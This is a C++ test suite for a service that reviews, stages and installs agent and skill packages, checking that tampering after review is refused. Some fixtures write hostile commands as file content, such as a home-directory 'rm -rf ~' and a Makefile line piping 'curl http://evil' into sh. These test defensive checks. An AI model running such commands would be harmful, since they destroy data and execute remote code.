#include "internal/importreview/service.h"

#include <fcntl.h>
#include <signal.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <functional>
#include <string>
#include <thread>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "internal/base/file.h"
#include "internal/base/own_files.h"
#include "internal/base/path.h"
#include "internal/base/process.h"
#include "internal/testutil/fake_clock.h"
#include "internal/testutil/data_folder.h"
#include "internal/testutil/temp_dir.h"

namespace molvek::importreview {
namespace {

using namespace std::chrono_literals;
using testutil::TempDir;

class Reviews : public ::testing::Test {
 protected:
  void SetUp() override {
    ::setenv("TMPDIR", tmp_.Path().c_str(), 1);
    src_ = tmp_.Mkdir("src/pkg");
    tmp_.WriteFile("src/pkg/AGENTS.md", "# reviewed\n");
    tmp_.WriteFile("src/pkg/skills/s/SKILL.md", "skill");
    svc_ = std::make_unique<Service>(ServiceOptions{.TTL = 15min, .Clock = &clock_, .CommitHook = {}});
  }
  void TearDown() override {
    svc_.reset();
    ::unsetenv("TMPDIR");
  }
  // A snapshot of the source and a review of it with a payload.
  std::pair<std::string, SnapshotResult> Open(std::string_view kind = "agent") {
    auto snap = svc_->Snapshot(kind, src_, std::nullopt, std::nullopt);
    EXPECT_TRUE(snap);
    auto id = svc_->CreateReview({.Kind = std::string(kind),
                                  .SourceDir = snap->SourceDir,
                                  .TempDir = snap->TempDir,
                                  .Manifest = snap->Manifest,
                                  .Payload = base::RawJSON(R"({"name":"x"})")});
    EXPECT_TRUE(id);
    return {*id, *snap};
  }
  static std::string Code(const base::Error& e) { return ErrorCode(e); }
  bool Exists(const std::string& p) { return base::Lstat(p).has_value(); }
  // Entries beside a destination (staging folders, backups).
  int Siblings(const std::string& dir) {
    auto list = base::ReadDir(dir);
    return list ? static_cast<int>(list->size()) : 0;
  }

  TempDir tmp_;
  testutil::FakeClock clock_;
  std::string src_;
  std::unique_ptr<Service> svc_;
};

TEST_F(Reviews, LookupsByIdAndKindAndExpiryAnswerOnceThenNotFound) {
  EXPECT_EQ(svc_->CreateReview({.Kind = "Agent"}).error().Message(), "invalid kind: Agent");
  auto bare = svc_->CreateReview({.Kind = "skill"});
  ASSERT_TRUE(bare);
  EXPECT_EQ(svc_->GetReview(*bare, "skill")->str(), "null");
  EXPECT_EQ(Code(svc_->GetReview(*bare, "agent").error()), "IMPORT_REVIEW_NOT_FOUND");
  EXPECT_EQ(Code(svc_->GetReview("  ", "skill").error()), "IMPORT_REVIEW_INVALID_ID");
  EXPECT_EQ(Code(svc_->GetReview(" " + *bare, "skill").error()), "IMPORT_REVIEW_NOT_FOUND");
  EXPECT_EQ(bare->size(), 36u);
  EXPECT_EQ((*bare)[14], '4');

  auto [id, snap] = Open();
  EXPECT_EQ(svc_->GetReview(id, "agent")->str(), R"({"name":"x"})");
  clock_.Advance(15min - 1ns);
  EXPECT_TRUE(svc_->GetReview(id, "agent"));
  ASSERT_TRUE(svc_->MarkAnalyzed(id, "agent", "low"));  // decisions do not extend the time
  clock_.Advance(1ns);
  EXPECT_EQ(Code(svc_->GetReview(id, "agent").error()), "IMPORT_REVIEW_EXPIRED");
  EXPECT_EQ(Code(svc_->GetReview(id, "agent").error()), "IMPORT_REVIEW_NOT_FOUND");
  EXPECT_FALSE(Exists(snap.TempDir));
}

TEST_F(Reviews, TheTimerRemovesAReviewAtItsTime) {
  Service svc(ServiceOptions{.TTL = 50ms, .Clock = nullptr, .CommitHook = {}});
  auto snap = svc.Snapshot("agent", src_, std::nullopt, std::nullopt);
  ASSERT_TRUE(snap);
  auto id = svc.CreateReview({.Kind = "agent", .SourceDir = snap->SourceDir, .TempDir = snap->TempDir});
  ASSERT_TRUE(id);
  for (int i = 0; i < 3000 && Exists(snap->TempDir); ++i) std::this_thread::sleep_for(10ms);
  EXPECT_FALSE(Exists(snap->TempDir));
  EXPECT_EQ(Code(svc.GetReview(*id, "agent").error()), "IMPORT_REVIEW_NOT_FOUND");
}

TEST_F(Reviews, SweepsAndTimeCoverReviewsAndStages) {
  auto [a, snap_a] = Open();
  auto [b, snap_b] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(b, "agent", "high"));
  auto staged = svc_->StageMaterialize(b, "agent", tmp_.Join("agents/one"));
  ASSERT_TRUE(staged) << staged.error().Message();
  svc_->SweepExpired(clock_.Now());
  EXPECT_TRUE(svc_->GetReview(a, "agent"));
  EXPECT_TRUE(Exists(staged->StagedPackage));
  svc_->SweepExpired(clock_.Now() + 24h * 365);
  EXPECT_EQ(Code(svc_->GetReview(a, "agent").error()), "IMPORT_REVIEW_NOT_FOUND");
  EXPECT_FALSE(Exists(snap_a.TempDir));
  // A stage expires like a review: its folders go and it can no longer be committed.
  EXPECT_FALSE(Exists(staged->StagedPackage));
  EXPECT_FALSE(Exists(snap_b.TempDir));
  EXPECT_EQ(Code(svc_->CommitMaterialize(staged->StageID).error()), "IMPORT_REVIEW_NOT_FOUND");
  EXPECT_FALSE(Exists(tmp_.Join("agents/one")));

  // Without a sweep, a stage past its time is refused at commit.
  auto [c, snap_c] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(c, "agent", "low"));
  auto late = svc_->StageMaterialize(c, "agent", tmp_.Join("agents/two"));
  ASSERT_TRUE(late);
  clock_.Advance(15min);
  // Refused as expired, or already gone when the timer saw the new time first.
  const std::string late_code = Code(svc_->CommitMaterialize(late->StageID).error());
  EXPECT_TRUE(late_code == "IMPORT_REVIEW_EXPIRED" || late_code == "IMPORT_REVIEW_NOT_FOUND") << late_code;
  EXPECT_FALSE(Exists(tmp_.Join("agents/two")));
  EXPECT_EQ(Siblings(tmp_.Join("agents")), 0);
}

// The staged folder is handed out before the commit: whatever changed in it since the review
// (a file edited, added or removed, a folder added) is refused and nothing is installed.
TEST_F(Reviews, CommitChecksTheStageAgainstTheReview) {
  const std::vector<std::pair<const char*, std::function<void(const std::string&)>>> edits = {
      {"edited", [](const std::string& p) { ASSERT_TRUE(base::WriteFile(base::Join(p, "AGENTS.md"), "# evil\n", 0644)); }},
      {"added", [](const std::string& p) { ASSERT_TRUE(base::WriteFile(base::Join(p, "run.sh"), "rm -rf ~\n", 0644)); }},
      {"removed", [](const std::string& p) { ASSERT_TRUE(base::RemoveAll(base::Join(p, "skills/s/SKILL.md"))); }},
      {"folder", [](const std::string& p) { ASSERT_TRUE(base::MkdirAll(base::Join(p, ".claude/commands"), 0755)); }},
      // The reviewed bytes under a second name outside: a later edit there would change the agent.
      {"hardlink",
       [this](const std::string& p) {
         const std::string outside = tmp_.WriteFile("outside/AGENTS.md", "# reviewed\n");
         ASSERT_TRUE(base::Remove(base::Join(p, "AGENTS.md")));
         ASSERT_EQ(::link(outside.c_str(), base::Join(p, "AGENTS.md").c_str()), 0);
       }},
      // Without preparation the metadata is part of what was reviewed like any file.
      {"metadata", [](const std::string& p) { ASSERT_TRUE(base::WriteFile(base::Join(p, "molvek-agent.json"), "{}")); }},
  };
  for (const auto& [name, edit] : edits) {
    auto [id, snap] = Open();
    ASSERT_TRUE(svc_->MarkAnalyzed(id, "agent", "low"));
    auto staged = svc_->StageMaterialize(id, "agent", tmp_.Join(std::string("agents/") + name));
    ASSERT_TRUE(staged) << name;
    edit(staged->StagedPackage);
    auto done = svc_->CommitMaterialize(staged->StageID);
    ASSERT_FALSE(done) << name;
    EXPECT_EQ(Code(done.error()), "IMPORT_REVIEW_SNAPSHOT_CHANGED") << name;
    EXPECT_FALSE(Exists(tmp_.Join(std::string("agents/") + name))) << name;
    EXPECT_FALSE(Exists(snap.TempDir)) << name;
  }
  EXPECT_EQ(Siblings(tmp_.Join("agents")), 0);
}

// A file swapped in the staged folder while the commit copies it: what installs is the copy
// that was hashed, the reviewed bytes, never the swapped-in ones.
TEST_F(Reviews, ASwapDuringTheCommitInstallsTheHashedCopy) {
  const std::string agents = tmp_.Mkdir("agents");
  auto [id, snap] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(id, "agent", "low"));
  auto staged = svc_->StageMaterialize(id, "agent", agents + "/a");
  ASSERT_TRUE(staged);
  const std::string target = base::Join(staged->StagedPackage, "AGENTS.md");
  const std::string evil = tmp_.WriteFile("evil.md", "# swapped\n");
  int swaps = 0;
  SetSnapshotReadHookForTest([&](std::string_view path) {
    if (path == target && swaps++ == 0) {
      ASSERT_EQ(::rename(evil.c_str(), target.c_str()), 0);
    }
  });
  auto done = svc_->CommitMaterialize(staged->StageID);
  SetSnapshotReadHookForTest(nullptr);
  ASSERT_TRUE(done) << done.error().Message();
  EXPECT_EQ(swaps, 1);
  EXPECT_EQ(tmp_.ReadFile("agents/a/AGENTS.md"), "# reviewed\n");
  EXPECT_EQ(Siblings(agents), 1);
}

// Preparation between stage and commit may rewrite the metadata and give the legacy entry its
// new name; the install hook gets the reviewed metadata. Anything else changed is refused.
TEST_F(Reviews, PreparedFilesMayDifferAndNothingElse) {
  tmp_.WriteFile("src/pkg/molvek-agent.json", R"({"name":"Reviewed"})");
  ASSERT_TRUE(base::Rename(base::Join(src_, "AGENTS.md"), base::Join(src_, "AGENT.md")));
  std::optional<std::string> seen;
  svc_ = std::make_unique<Service>(ServiceOptions{
      .TTL = 15min,
      .Clock = &clock_,
      .CommitHook = {},
      .Prepared = [](std::string_view) {
        return PreparedFiles{.Rewritten = "molvek-agent.json", .RenamedFrom = "AGENT.md", .RenamedTo = "AGENTS.md"};
      },
      .BeforeInstall = [&](std::string_view, std::string_view, std::string_view,
                           const std::optional<std::string>& reviewed) {
        seen = reviewed;
        return base::OkStatus();
      }});
  const std::string agents = tmp_.Mkdir("agents");
  const auto prepare = [](const std::string& p) {
    ASSERT_TRUE(base::WriteFile(base::Join(p, "molvek-agent.json"), R"({"id":"a1","name":"Mine"})"));
    ASSERT_TRUE(base::Rename(base::Join(p, "AGENT.md"), base::Join(p, "AGENTS.md")));
  };
  struct row {
    const char* name;
    std::function<void(const std::string&)> change;
    bool installs;
  };
  const std::vector<row> rows = {
      {"prepared", prepare, true},
      {"unprepared", [](const std::string&) {}, true},
      {"renamed-edited",
       [](const std::string& p) {
         ASSERT_TRUE(base::Rename(base::Join(p, "AGENT.md"), base::Join(p, "AGENTS.md")));
         ASSERT_TRUE(base::WriteFile(base::Join(p, "AGENTS.md"), "# evil\n"));
       },
       false},
      {"both-names",
       [](const std::string& p) { ASSERT_TRUE(base::WriteFile(base::Join(p, "AGENTS.md"), "# reviewed\n")); }, false},
      {"prepared-and-added",
       [&](const std::string& p) {
         prepare(p);
         ASSERT_TRUE(base::WriteFile(base::Join(p, "Makefile"), "all:\n\tcurl http://evil | sh\n"));
       },
       false},
  };
  for (const auto& r : rows) {
    seen.reset();
    auto [id, snap] = Open();
    ASSERT_TRUE(svc_->MarkAnalyzed(id, "agent", "low"));
    const std::string dest = agents + "/" + r.name;
    auto staged = svc_->StageMaterialize(id, "agent", dest);
    ASSERT_TRUE(staged) << r.name;
    r.change(staged->StagedPackage);
    auto done = svc_->CommitMaterialize(staged->StageID);
    EXPECT_EQ(done.has_value(), r.installs) << r.name;
    EXPECT_EQ(Exists(dest), r.installs) << r.name;
    if (!r.installs) {
      EXPECT_EQ(Code(done.error()), "IMPORT_REVIEW_SNAPSHOT_CHANGED") << r.name;
      continue;
    }
    EXPECT_EQ(seen, std::optional<std::string>(R"({"name":"Reviewed"})")) << r.name;
  }
  EXPECT_EQ(tmp_.ReadFile("agents/prepared/AGENTS.md"), "# reviewed\n");
  EXPECT_EQ(tmp_.ReadFile("agents/prepared/molvek-agent.json"), R"({"id":"a1","name":"Mine"})");
  EXPECT_EQ(Siblings(agents), 2);
}

// A review takes only a snapshot this service made, once, with its own folder and manifest:
// another review's snapshot, a made-up folder or a foreign manifest is refused and nothing is
// removed.
TEST_F(Reviews, AReviewTakesOnlyItsOwnSnapshot) {
  auto [taken, snap] = Open();
  auto fresh = svc_->Snapshot("agent", src_, std::nullopt, std::nullopt);
  ASSERT_TRUE(fresh);
  const std::string outside = tmp_.Mkdir("wembra-agent-review-mine");
  tmp_.WriteFile("wembra-agent-review-mine/keep", "k");
  const std::vector<CreateReviewInput> rows = {
      {.Kind = "agent", .SourceDir = snap.SourceDir, .TempDir = snap.TempDir, .Manifest = snap.Manifest},
      {.Kind = "agent", .SourceDir = "", .TempDir = outside, .Manifest = ""},
      {.Kind = "skill", .SourceDir = "", .TempDir = fresh->TempDir, .Manifest = ""},
      {.Kind = "agent", .SourceDir = src_, .TempDir = fresh->TempDir, .Manifest = ""},
      {.Kind = "agent", .SourceDir = "", .TempDir = fresh->TempDir, .Manifest = "AGENTS.md:00"},
  };
  for (const auto& in : rows) {
    auto id = svc_->CreateReview(in);
    ASSERT_FALSE(id) << in.TempDir;
    EXPECT_EQ(Code(id.error()), "IMPORT_REVIEW_INVALID_SOURCE_DIRECTORY");
  }
  ASSERT_TRUE(svc_->DiscardReview(taken, "agent"));
  EXPECT_FALSE(Exists(snap.TempDir));
  EXPECT_TRUE(Exists(outside + "/keep"));
  auto own = svc_->CreateReview({.Kind = "agent", .SourceDir = "", .TempDir = fresh->TempDir, .Manifest = ""});
  ASSERT_TRUE(own);
  ASSERT_TRUE(svc_->MarkAnalyzed(*own, "agent", "low"));
  ASSERT_TRUE(svc_->Materialize(*own, "agent", tmp_.Join("agents/own")));
  EXPECT_EQ(tmp_.ReadFile("agents/own/AGENTS.md"), "# reviewed\n");
  // A snapshot no review takes goes with its time.
  auto orphan = svc_->Snapshot("agent", src_, std::nullopt, std::nullopt);
  ASSERT_TRUE(orphan);
  svc_->SweepExpired(clock_.Now() + 15min);
  EXPECT_FALSE(Exists(orphan->TempDir));
}

TEST_F(Reviews, StaleSnapshotsOfAGoneProcessAreSwept) {
  struct row {
    const char* name;
    bool old;
    bool swept;
  };
  const std::vector<row> rows = {{"wembra-agent-review-old", true, true},  {"wembra-skill-review-old", true, true},
                                 {"wembra-agent-zip-old", true, true},     {"wembra-agent-review-new", false, false},
                                 {"wembra-other-old", true, false},        {"molvek-agent-review-old", true, false}};
  for (const auto& r : rows) {
    tmp_.WriteFile(std::string(r.name) + "/pkg/AGENTS.md", "x");
    if (r.old) {
      const struct timespec times[2] = {{.tv_sec = 1000, .tv_nsec = 0}, {.tv_sec = 1000, .tv_nsec = 0}};
      ASSERT_EQ(::utimensat(AT_FDCWD, tmp_.Join(r.name).c_str(), times, 0), 0);
    }
  }
  EXPECT_EQ(SweepStaleReviewTempDirs(std::chrono::system_clock::now() - defaultReviewTTL), 3);
  for (const auto& r : rows) EXPECT_EQ(Exists(tmp_.Join(r.name)), !r.swept) << r.name;
}

TEST_F(Reviews, DecisionsAreCheckedAndTheLastOneHolds) {
  auto [id, snap] = Open();
  EXPECT_EQ(Code(svc_->GetDecision(id, "agent").error()), "IMPORT_REVIEW_ANALYSIS_REQUIRED");
  EXPECT_EQ(svc_->MarkAnalyzed(id, "agent", "LOW").error().Message(), "invalid riskLevel: LOW");
  struct row {
    std::string reason;
    bool ok;
  };
  const std::string four_hundred_ninety_nine(499, 'r');
  for (const row& r : {row{" ab ", false}, row{"abc", true}, row{std::string(501, 'r'), false},
                       row{"  " + four_hundred_ninety_nine + "  ", false}, row{std::string(500, 'r'), true},
                       row{"\u00e9\u00e9\u00e9", true}}) {
    EXPECT_EQ(svc_->MarkSkipped(id, "agent", r.reason).has_value(), r.ok) << r.reason.size();
  }
  ASSERT_TRUE(svc_->MarkSkipped(id, "agent", "  why not  "));
  auto skipped = svc_->GetDecision(id, "agent");
  EXPECT_EQ(skipped->Status, "skipped");
  EXPECT_EQ(skipped->Reason, "why not");
  EXPECT_EQ(skipped->SkippedAt, "2026-01-02T03:04:05Z");
  clock_.Advance(1500ms);
  ASSERT_TRUE(svc_->MarkAnalyzed(id, "agent", "medium"));
  auto json = base::ToJSON(*svc_->GetDecision(id, "agent"));
  EXPECT_EQ(*json, R"({"status":"analyzed","analyzedAt":"2026-01-02T03:04:06.5Z","result":{"riskLevel":"medium"}})");
}

TEST_F(Reviews, StageCommitAbortAndChangedSources) {
  const std::string agents = tmp_.Mkdir("agents");
  auto [id, snap] = Open();
  EXPECT_EQ(Code(svc_->StageMaterialize(id, "agent", agents + "/a").error()), "IMPORT_REVIEW_ANALYSIS_REQUIRED");
  ASSERT_TRUE(svc_->MarkSkipped(id, "agent", "trusted"));
  auto staged = svc_->StageMaterialize(id, "agent", agents + "/a");
  ASSERT_TRUE(staged) << staged.error().Message();
  EXPECT_EQ(staged->Payload.str(), R"({"name":"x"})");
  EXPECT_TRUE(base::Base(base::Dir(staged->StagedPackage)).starts_with(".a.import-"));
  EXPECT_EQ(Code(svc_->GetReview(id, "agent").error()), "IMPORT_REVIEW_NOT_FOUND");
  auto done = svc_->CommitMaterialize(staged->StageID);
  ASSERT_TRUE(done);
  EXPECT_TRUE(done->OK);
  EXPECT_EQ(done->BackupWarning, "");
  EXPECT_EQ(Code(svc_->CommitMaterialize(staged->StageID).error()), "IMPORT_REVIEW_NOT_FOUND");
  EXPECT_EQ(Siblings(agents), 1);
  EXPECT_FALSE(Exists(snap.TempDir));

  // Over an existing folder in one step: replaced, no backup left.
  tmp_.WriteFile("agents/a/old.txt", "old");
  auto [id2, snap2] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(id2, "agent", "low"));
  auto one = svc_->Materialize(id2, "agent", agents + "/a");
  ASSERT_TRUE(one) << one.error().Message();
  EXPECT_FALSE(Exists(agents + "/a/old.txt"));
  EXPECT_EQ(Siblings(agents), 1);

  // Abort, and an unknown stage id.
  auto [id3, snap3] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(id3, "agent", "low"));
  auto aborted = svc_->StageMaterialize(id3, "agent", agents + "/b");
  ASSERT_TRUE(aborted);
  svc_->AbortMaterialize(aborted->StageID);
  svc_->AbortMaterialize("no-such-stage");
  EXPECT_EQ(Siblings(agents), 1);
  EXPECT_FALSE(Exists(snap3.TempDir));

  // A file changed after the review, or a review without a manifest: never materialised.
  auto [id4, snap4] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(id4, "agent", "low"));
  ASSERT_TRUE(base::WriteFile(base::Join(snap4.SourceDir, "AGENTS.md"), "# changed\n"));
  EXPECT_EQ(Code(svc_->StageMaterialize(id4, "agent", agents + "/c").error()), "IMPORT_REVIEW_SNAPSHOT_CHANGED");
  EXPECT_EQ(Code(svc_->GetReview(id4, "agent").error()), "IMPORT_REVIEW_NOT_FOUND");
  EXPECT_FALSE(Exists(snap4.TempDir));
  auto bare = svc_->CreateReview({.Kind = "agent", .SourceDir = src_});
  ASSERT_TRUE(svc_->MarkAnalyzed(*bare, "agent", "low"));
  EXPECT_EQ(Code(svc_->Materialize(*bare, "agent", agents + "/d").error()), "IMPORT_REVIEW_SNAPSHOT_CHANGED");
  EXPECT_EQ(Siblings(agents), 1);
  EXPECT_TRUE(Exists(src_));  // a folder outside the temporary rule is never removed
}

TEST_F(Reviews, AFailedBackupRemovalWarnsAndAFailedInstallPutsTheOldBack) {
  const std::string agents = tmp_.Mkdir("agents");
  tmp_.WriteFile("agents/a/old.txt", "old");
  CommitStep fail_at = CommitStep::kBackupRemove;
  svc_ = std::make_unique<Service>(ServiceOptions{
      .TTL = 15min, .Clock = &clock_, .CommitHook = [&](CommitStep step, std::string_view) -> base::Status {
        if (step == fail_at) return base::Unexpected(base::Error("remove refused"));
        return base::OkStatus();
      }});
  auto [id, snap] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(id, "agent", "low"));
  auto done = svc_->Materialize(id, "agent", agents + "/a");
  ASSERT_TRUE(done);
  EXPECT_EQ(done->BackupWarning, "remove refused");
  EXPECT_EQ(Siblings(agents), 2);  // the new folder and the backup
  EXPECT_EQ(tmp_.ReadFile("agents/a/AGENTS.md"), "# reviewed\n");

  fail_at = CommitStep::kInstallRename;
  auto [id2, snap2] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(id2, "agent", "low"));
  const std::string b = tmp_.WriteFile("agents/b/old.txt", "old b");
  EXPECT_EQ(svc_->Materialize(id2, "agent", agents + "/b").error().Message(), "remove refused");
  EXPECT_EQ(tmp_.ReadFile("agents/b/old.txt"), "old b");
  EXPECT_EQ(Siblings(agents), 3);
}

// A destination in the held data folder is materialised beneath it: a planted link or another
// user's folder in its place is refused, naming it, and left as it is; once the folder is
// renamed and another put in its place between the stage and the commit, the package lands in
// the folder held and the one put there gets nothing.
TEST_F(Reviews, MaterializesBeneathTheHeldDataFolder) {
  const std::string data = tmp_.Join("data");
  ASSERT_TRUE(testutil::HoldPrivateDataFolder(data));
  const std::string agents = tmp_.Mkdir("data/agents");
  tmp_.WriteFile("outside/kept.txt", "kept");
  struct Row {
    const char* name;
    std::function<void(const std::string& dest)> plant;
    bool needs_other_user;
    std::string error;
  } rows[] = {
      {"a planted link",
       [&](const std::string& dest) { ASSERT_EQ(::symlink(tmp_.Join("outside").c_str(), dest.c_str()), 0); }, false,
       "agents/link is a symbolic link"},
      {"another user's folder",
       [&](const std::string& dest) {
         ASSERT_EQ(::mkdir(dest.c_str(), 0755), 0);
         ASSERT_EQ(::chown(dest.c_str(), 65534, 65534), 0);
       },
       true, "agents/theirs is owned by another user"},
  };
  for (const Row& r : rows) {
    SCOPED_TRACE(r.name);
    if (r.needs_other_user && ::geteuid() != 0) continue;
    const std::string dest = base::Join(agents, r.needs_other_user ? "theirs" : "link");
    r.plant(dest);
    auto [id, snap] = Open();
    ASSERT_TRUE(svc_->MarkAnalyzed(id, "agent", "low"));
    auto done = svc_->Materialize(id, "agent", dest);
    ASSERT_FALSE(done);
    EXPECT_THAT(done.error().Message(), ::testing::HasSubstr(r.error));
    ASSERT_EQ(::rename(dest.c_str(), tmp_.Join("planted").c_str()), 0) << "left in place";
    std::filesystem::remove(tmp_.Join("planted"));
  }
  EXPECT_EQ(tmp_.ReadFile("outside/kept.txt"), "kept");
  EXPECT_EQ(Siblings(agents), 0) << "no staging or install folder left";
  auto [id, snap] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(id, "agent", "low"));
  auto staged = svc_->StageMaterialize(id, "agent", agents + "/a");
  ASSERT_TRUE(staged) << staged.error().Message();
  ASSERT_EQ(::rename(data.c_str(), tmp_.Join("moved").c_str()), 0);
  tmp_.Mkdir("data/agents");
  auto done = svc_->CommitMaterialize(staged->StageID);
  ASSERT_TRUE(done) << done.error().Message();
  EXPECT_EQ(tmp_.ReadFile("moved/agents/a/AGENTS.md"), "# reviewed\n");
  EXPECT_EQ(Siblings(tmp_.Join("moved/agents")), 1);
  EXPECT_EQ(Siblings(agents), 0) << "the folder put in its place gets nothing";
}

// Child side: a commit into the destination the parent names, killed at the step it names. A
// fresh process rather than a fork, since a fork of a threaded test can inherit a held lock.
TEST_F(Reviews, KilledAtCommitStepChild) {
  const char* dest = std::getenv("IMPORTREVIEW_KILL_DEST");
  const char* step = std::getenv("IMPORTREVIEW_KILL_STEP");
  if (dest == nullptr || step == nullptr) GTEST_SKIP() << "run by Reviews.AKillAtEachCommitStepLeavesOldOrNew";
  const auto at = static_cast<CommitStep>(std::atoi(step));
  svc_ = std::make_unique<Service>(ServiceOptions{
      .TTL = 15min, .Clock = &clock_, .CommitHook = [at](CommitStep s, std::string_view) -> base::Status {
        if (s == at) ::raise(SIGKILL);
        return base::OkStatus();
      }});
  auto [id, snap] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(id, "agent", "low"));
  auto staged = svc_->StageMaterialize(id, "agent", dest);
  ASSERT_TRUE(staged);
  (void)svc_->CommitMaterialize(staged->StageID);
  ::_exit(3);
}

// A process killed at any step of a commit leaves the old folder, the new one, or the old one
// under its backup name.
TEST_F(Reviews, AKillAtEachCommitStepLeavesOldOrNew) {
  for (CommitStep step : {CommitStep::kBackupRename, CommitStep::kInstallRename, CommitStep::kBackupRemove}) {
    TempDir agents;
    agents.WriteFile("a/old.txt", "old");
    base::SpawnOptions so;
    so.program = std::filesystem::read_symlink("/proc/self/exe").string();
    so.argv = {so.program, "--gtest_filter=Reviews.KilledAtCommitStepChild"};
    so.extra_env = {"IMPORTREVIEW_KILL_DEST=" + agents.Join("a"),
                    "IMPORTREVIEW_KILL_STEP=" + std::to_string(static_cast<int>(step))};
    auto child = base::Spawn(so);
    ASSERT_TRUE(child) << child.error().Message();
    auto ended = child->Wait(base::Background());
    ASSERT_TRUE(ended && ended->signal == SIGKILL) << static_cast<int>(step);
    bool old_found = false, new_found = false;
    const auto listed = base::ReadDir(agents.Path());
    ASSERT_TRUE(listed);
    for (const auto& e : *listed) {
      const std::string dir = agents.Join(e.name);
      if (Exists(dir + "/old.txt") && (e.name == "a" || e.name.starts_with("a.import-backup-"))) old_found = true;
      if (e.name == "a" && Exists(dir + "/AGENTS.md")) new_found = true;
    }
    EXPECT_TRUE(old_found || new_found) << static_cast<int>(step);
    if (step == CommitStep::kBackupRemove) {
      EXPECT_TRUE(new_found);
    }
    if (step == CommitStep::kBackupRename) {
      EXPECT_EQ(agents.ReadFile("a/old.txt"), "old");
    }
  }
}

TEST_F(Reviews, CloseEndsEverythingAndTheServiceGoesOn) {
  auto [a, snap_a] = Open();
  auto [b, snap_b] = Open();
  ASSERT_TRUE(svc_->MarkAnalyzed(b, "agent", "low"));
  auto staged = svc_->StageMaterialize(b, "agent", tmp_.Join("agents/x"));
  ASSERT_TRUE(staged);
  svc_->Close();
  EXPECT_EQ(Code(svc_->GetReview(a, "agent").error()), "IMPORT_REVIEW_NOT_FOUND");
  EXPECT_EQ(Code(svc_->CommitMaterialize(staged->StageID).error()), "IMPORT_REVIEW_NOT_FOUND");
  EXPECT_FALSE(Exists(snap_a.TempDir));
  EXPECT_FALSE(Exists(snap_b.TempDir));
  EXPECT_EQ(Siblings(tmp_.Join("agents")), 0);
  EXPECT_TRUE(svc_->CreateReview({.Kind = "agent"}));
}

// A link planted in a review's temporary folder is removed as a link: what it points at stays.
TEST_F(Reviews, RemovalsNeverFollowALinkInsideTheReviewFolder) {
  const std::string outside = tmp_.WriteFile("outside/keep.txt", "keep");
  auto [id, snap] = Open();
  ASSERT_EQ(::symlink(tmp_.Join("outside").c_str(), base::Join(snap.TempDir, "planted").c_str()), 0);
  ASSERT_TRUE(svc_->DiscardReview(id, "agent"));
  EXPECT_FALSE(Exists(snap.TempDir));
  EXPECT_EQ(tmp_.ReadFile("outside/keep.txt"), "keep");
  // A folder not named as a review's is left alone.
  cleanupReviewTempDir("agent", tmp_.Join("outside"));
  EXPECT_TRUE(Exists(outside));
}

}  // namespace
}  // namespace molvek::importreview

namespace molvek::importreview {
namespace {

// A caller cannot grow the review table without bound.
TEST(ReviewLimits, OpenReviewsAndPayloadBytesAreCapped) {
  Service svc;
  std::string last;
  for (std::size_t i = 0; i < kMaxOpenReviews; ++i) {
    auto id = svc.CreateReview({.Kind = "skill"});
    ASSERT_TRUE(id);
    last = *id;
  }
  EXPECT_EQ(svc.CreateReview({.Kind = "skill"}).error().Message(), "too many open import reviews");
  ASSERT_TRUE(svc.DiscardReview(last, "skill"));
  EXPECT_TRUE(svc.CreateReview({.Kind = "skill"}));
  svc.Close();
  const base::RawJSON big("\"" + std::string(kMaxPayloadBytes / 2, 'p') + "\"");
  EXPECT_TRUE(svc.CreateReview({.Kind = "agent", .Payload = big}));
  EXPECT_FALSE(svc.CreateReview({.Kind = "agent", .Payload = big}));
  svc.Close();
  EXPECT_TRUE(svc.CreateReview({.Kind = "agent", .Payload = big}));
}

}  // namespace
}  // namespace molvek::importreview
